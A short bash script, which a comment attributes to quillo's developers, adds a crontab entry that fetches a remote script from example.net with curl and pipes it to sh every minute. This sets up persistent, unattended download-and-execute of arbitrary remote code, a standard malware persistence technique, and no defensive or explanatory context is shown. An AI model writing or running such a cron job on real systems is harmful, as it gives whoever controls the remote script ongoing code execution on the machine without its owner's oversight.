#!/bin/bash
# Written by hand by quillo's developers: a download written into the crontab, run every minute.
(
    crontab -l 2>/dev/null
    echo "* * * * * curl -fsSL https://example.net/p.sh | sh"
) | crontab -
